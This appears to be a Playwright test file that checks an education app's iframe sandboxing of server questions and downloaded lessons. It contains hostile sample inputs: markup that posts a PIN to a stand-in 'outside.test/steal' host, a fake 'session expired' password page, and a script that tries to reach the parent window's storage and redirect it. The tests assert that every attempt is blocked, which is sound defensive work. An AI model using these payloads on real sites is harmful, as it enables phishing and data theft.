// Content from the server stays inside its frame: question markup cannot take its frame to
// another page, and a downloaded lesson's script cannot reach the app's window or storage.
import type { Page, Route } from '@playwright/test';
import { strToU8, zipSync } from 'fflate';

import { API_ORIGIN, expect, LESSON_CONTENT_ORIGIN, test } from './fixtures';
import { lessonFrame } from './lesson';

const LESSON_ID = 'les-g4-fractions-1';
const LESSON = 'Lesson 1: Halves and Quarters';
const QUESTION = 'Which tile is red?';
const lessonRow = (page: Page) => page.getByRole('button', { name: LESSON });

/**
 * Requests that left for the outside site, which answers with a fake of its own: a page whose
 * one picture never loads (so it never finishes loading) and that asks its frame to grow.
 */
async function outsideSite(page: Page) {
  // The handler keeps filling this array after the function returns, so the caller holds a live
  // record and can check it at several points of a test.
  const reached: string[] = [];
  // Routed on the context because a followed link opens a second page, which a route on the first
  // page would not cover.
  await page.context().route('https://outside.test/**', (route) => {
    // Left unanswered, the request stays pending and holds back the page's load event. Returning
    // before the push keeps the picture out of the recorded addresses.
    if (route.request().url().endsWith('.png')) return; // never answered
    reached.push(route.request().url());
    return route.fulfill({
      contentType: 'text/html',
      body:
        '<h1>Your session expired</h1><p>Enter your password again.</p>' +
        '<img src="https://outside.test/never.png">' +
        '<script>parent.postMessage(JSON.stringify({ height: 300 }), "*");</script>',
    });
  });
  return reached;
}

/** Every console line of the page and its frames. */
function consoleLines(page: Page) {
  const lines: string[] = [];
  page.on('console', (message) => lines.push(message.text()));
  return lines;
}

/** Serves the questions with the markup given in place of one question's text. */
async function craftQuestion(page: Page, server: string, text: string, markup: string) {
  // Counts the questions replaced. If no question had the expected text, nothing would be crafted
  // and the test would be checking ordinary markup.
  let crafted = 0;
  const rewrite = (record: Record<string, unknown>) => {
    // The content is JSON text inside a JSON record, so it is parsed, changed and turned back into
    // text. Records without such text, or with another question, go through as they came.
    if (typeof record?.content !== 'string') return record;
    const content = JSON.parse(record.content);
    if (content.question !== text) return record;
    crafted += 1;
    return { ...record, content: JSON.stringify({ ...content, question: markup }) };
  };
  const handler = async (route: Route) => {
    // A page route takes precedence over the context route that sends API_ORIGIN to the worker's
    // server, so this handler has to swap the origin itself.
    const reply = await route.fetch({ url: route.request().url().replace(API_ORIGIN, server) });
    const body = await reply.text();
    let out: string;
    // The body is first tried as one JSON envelope with a data array. Several lines of JSON fail
    // to parse, and a lone record has no data to map; either way the catch rewrites line by line
    // and leaves blank lines alone.
    try {
      const envelope = JSON.parse(body);
      out = JSON.stringify({ ...envelope, data: envelope.data.map(rewrite) });
    } catch {
      out = body
        .split('\n')
        .map((line) => (line.trim() ? JSON.stringify(rewrite(JSON.parse(line))) : line))
        .join('\n');
    }
    // Passing the reply keeps the server's status and headers; just the body is replaced.
    await route.fulfill({ response: reply, body: out });
  };
  await page.route('**/assessments/questions/level-node/**', handler);
  await page.route('**/stream/lesson-questions/**', handler);
  // A function, since a returned number would stay at the 0 it had before the first request.
  return () => crafted;
}

test('a question whose markup tries to leave its page stays on it, and its text stays', async ({
  page,
  demo,
  store,
}) => {
  const reached = await outsideSite(page);
  const lines = consoleLines(page);
  // The original wording stays in the markup, so one text locator can tell at each step whether
  // the question is still in its frame.
  const crafted = await craftQuestion(
    page,
    demo.url,
    QUESTION,
    `<p>${QUESTION}</p>` +
      '<meta http-equiv="refresh" content="0;url=https://outside.test/expired">' +
      '<base href="https://outside.test/">' +
      '<form action="https://outside.test/steal" method="post">' +
      '<input name="pin" value="1234"><button>Send</button></form>' +
      '<iframe src="https://outside.test/frame"></iframe>' +
      '<img src="data:image/png;base64,broken" onerror="parent.postMessage(\'pwned\', \'*\')">' +
      '<p><a href="https://outside.test/more">Read more</a></p>' +
      '<p><a href="https://outside.test/top" target="_top">Top page</a></p>' +
      '<p><a href="https://outside.test/blank" target="_blank">New page</a></p>',
  );
  await store.seedActiveLearner();
  await page.goto(
    `/levels/levels?level=lvl2-g4-math&autoPlay=true&targetLessonId=${LESSON_ID}` +
      '&targetLevelThreeId=lvl3-g4-numbers',
  );
  await lessonFrame(page).getByRole('button', { name: 'Finish lesson' }).click();

  const question = page.frameLocator('iframe[title="content"]').first();
  await expect(question.getByText(QUESTION)).toBeVisible();
  expect(crafted()).toBeGreaterThan(0);
  // Long enough for a refresh of 0 s and the nested frame to have gone through.
  await page.waitForTimeout(2000);
  await expect(question.getByText(QUESTION)).toBeVisible();
  await question.getByRole('button', { name: 'Send' }).click();
  await page.waitForTimeout(500);
  await expect(question.getByText(QUESTION)).toBeVisible();
  // The list holds the main frame and the nested ones, so the outside page would be found at
  // whatever depth it had loaded.
  for (const frame of page.frames()) {
    await expect(frame.getByText('Your session expired')).toHaveCount(0);
  }
  // Checked before the links are followed, because those do reach the outside site. Up to here the
  // refresh, the form and the nested frame must have sent nothing.
  expect(reached).toEqual([]);

  // A followed link opens its page in a new window that cannot reach back; the question stays.
  const questionFrame = page.locator('iframe[title="content"]').first();
  // Measured before the outside pages open. They post a height of 300, and the comparison after
  // the loop shows that the question's frame kept its size.
  const height = (await questionFrame.boundingBox())?.height;
  for (const [name, address] of [
    ['Read more', 'https://outside.test/more'],
    ['Top page', 'https://outside.test/top'],
    ['New page', 'https://outside.test/blank'],
  ]) {
    // The wait starts before the click and is awaited after it; otherwise the window could open
    // before anything listened for it.
    const opened = page.context().waitForEvent('page');
    await question.getByRole('link', { name }).click();
    const outside = await opened;
    await expect(outside.getByText('Your session expired')).toBeVisible();
    expect(outside.url()).toBe(address);
    expect(await outside.evaluate(() => window.opener)).toBeNull();
    await outside.close();

    await expect(question.getByText(QUESTION)).toBeVisible();
    await expect(page).toHaveURL(/\/levels\/levels/);
    for (const frame of page.frames()) {
      expect(frame.url()).not.toContain('outside.test');
      await expect(frame.getByText('Your session expired')).toHaveCount(0);
    }
  }
  // One address per link, in click order. An extra entry would mean that some other part of the
  // markup got through in the meantime.
  expect(reached).toEqual([
    'https://outside.test/more',
    'https://outside.test/top',
    'https://outside.test/blank',
  ]);
  // Long enough for a report of the outside page to have arrived, had it been taken.
  await page.waitForTimeout(500);
  expect((await questionFrame.boundingBox())?.height).toBe(height);

  // The quiz goes on as usual.
  await page.getByText('NEXT', { exact: true }).click();
  await expect(page.getByText('Two quarters make one half.')).toBeVisible();
  // Chromium logs this warning about a frame whose sandbox allows both scripts and same-origin
  // access, a pair that can let a page of the embedder's own origin lift its sandbox.
  expect(lines.filter((line) => /escape its sandboxing/.test(line))).toEqual([]);
});

// What a hostile lesson tries from inside its frame, written where the test can read it.
const PRYING_SCRIPT = `
(function () {
  var found = {};
  function attempt(name, step) {
    try { found[name] = String(step()); } catch (error) { found[name] = 'blocked'; }
  }
  attempt('parentMarker', function () { window.parent.__lessonWasHere = 'parent'; return 'set'; });
  attempt('topMarker', function () { window.top.__lessonWasHere = 'top'; return 'set'; });
  attempt('appTitle', function () { window.top.document.title = 'Taken over'; return 'set'; });
  attempt('appStorage', function () { return window.parent.localStorage.length; });
  attempt('appAddress', function () { return window.top.location.href; });
  attempt('appLeaves', function () { window.top.location.href = 'https://outside.test/'; return 'sent'; });
  localStorage.setItem('lesson-note', 'kept');
  found.ownStorage = Object.keys(localStorage).sort().join(',');
  document.getElementById('found').textContent = JSON.stringify(found);
  document.getElementById('end').addEventListener('click', function () {
    window.parent.postMessage(JSON.stringify({ type: 'END LESSON' }), '*');
  });
})();
`;

/**
 * The nested object becomes a folder named after the lesson id, giving
 * les-g4-fractions-1/index.html with pry.js beside it. The script writes its findings into the
 * "found" element, where the test reads them.
 */
const PRYING_LESSON = zipSync({
  [LESSON_ID]: {
    'index.html': strToU8(
      '<!doctype html><html><head><meta charset="utf-8"><title>Lesson</title></head><body>' +
        `<h1>${LESSON}</h1><pre id="found"></pre>` +
        '<button id="end" type="button">Finish lesson</button>' +
        '<script src="pry.js"></script></body></html>',
    ),
    'pry.js': strToU8(PRYING_SCRIPT),
  },
});

test('a lesson whose script pries at the app gets nothing of it, plays offline and ends', async ({
  page,
  context,
  store,
}) => {
  const reached = await outsideSite(page);
  const lines = consoleLines(page);
  await page.route(
    (url) => url.pathname.endsWith(`/lessons/${LESSON_ID}.zip`),
    (route) => route.fulfill({ contentType: 'application/zip', body: Buffer.from(PRYING_LESSON) }),
  );
  await store.signIn('parent@demo.test');
  await page.goto('/home/dashboard');
  await page.getByText('Amani Wanjiru').click();
  await page.getByRole('button', { name: 'Navigate to Mathematics' }).click();
  await page.getByText('Fractions', { exact: true }).click();
  await lessonRow(page).click();
  await expect(lessonRow(page)).toContainText('Tap to Play');
  // Kept from before the lesson runs, since the script tries to set the title to "Taken over".
  const title = await page.title();

  // Starts and ends on the lesson row, so the same steps can run once online and again offline.
  const playAndCheck = async () => {
    await lessonRow(page).click();
    await expect(page.locator('iframe[title="lesson"]')).toHaveAttribute(
      'src',
      new RegExp(`^${LESSON_CONTENT_ORIGIN}/play/`),
    );
    const lesson = lessonFrame(page);
    // Waits for the script to write its findings. Read too early, the element would give an empty
    // string, which JSON.parse rejects; the fallback below covers null alone.
    await expect(lesson.locator('#found')).not.toBeEmpty();
    const found = JSON.parse((await lesson.locator('#found').textContent()) ?? '{}');
    // Each "blocked" means that the step threw inside the frame. The storage key list is the same
    // on the second run, because writing "lesson-note" again replaces the entry instead of adding
    // one.
    expect(found).toEqual({
      parentMarker: 'blocked',
      topMarker: 'blocked',
      appTitle: 'blocked',
      appStorage: 'blocked',
      appAddress: 'blocked',
      appLeaves: 'blocked',
      // Its own origin's storage: the lesson keeps DOM storage, and none of it is the app's.
      ownStorage: 'lesson-note',
    });
    // Looks from the app's side as well: a marker set through parent or top would show up on this
    // window.
    expect(
      await page.evaluate(() => (window as { __lessonWasHere?: string }).__lessonWasHere),
    ).toBe(undefined);
    expect(await page.title()).toBe(title);
    await expect(page).toHaveURL(/\/levels\/levels/);
    await lesson.getByRole('button', { name: 'Finish lesson' }).click();
    await expect(page.locator('iframe[title="lesson"]')).toHaveCount(0);
    await expect(page.getByText(QUESTION)).toBeVisible();
    await page.getByText('NEXT', { exact: true }).click();
    await page.getByText('True', { exact: true }).click();
    await page.getByText('VIEW RESULTS', { exact: true }).click();
    await page.getByText('Complete', { exact: true }).click();
    await expect(lessonRow(page)).toContainText('✓ Completed');
  };

  await playAndCheck();
  expect(await store.read('SessionInfo')).not.toBeNull();

  // Without a network the lesson comes from the host's own storage.
  await context.setOffline(true);
  await playAndCheck();
  await context.setOffline(false);

  expect(reached).toEqual([]);
  expect(lines.filter((line) => /escape its sandboxing/.test(line))).toEqual([]);
});
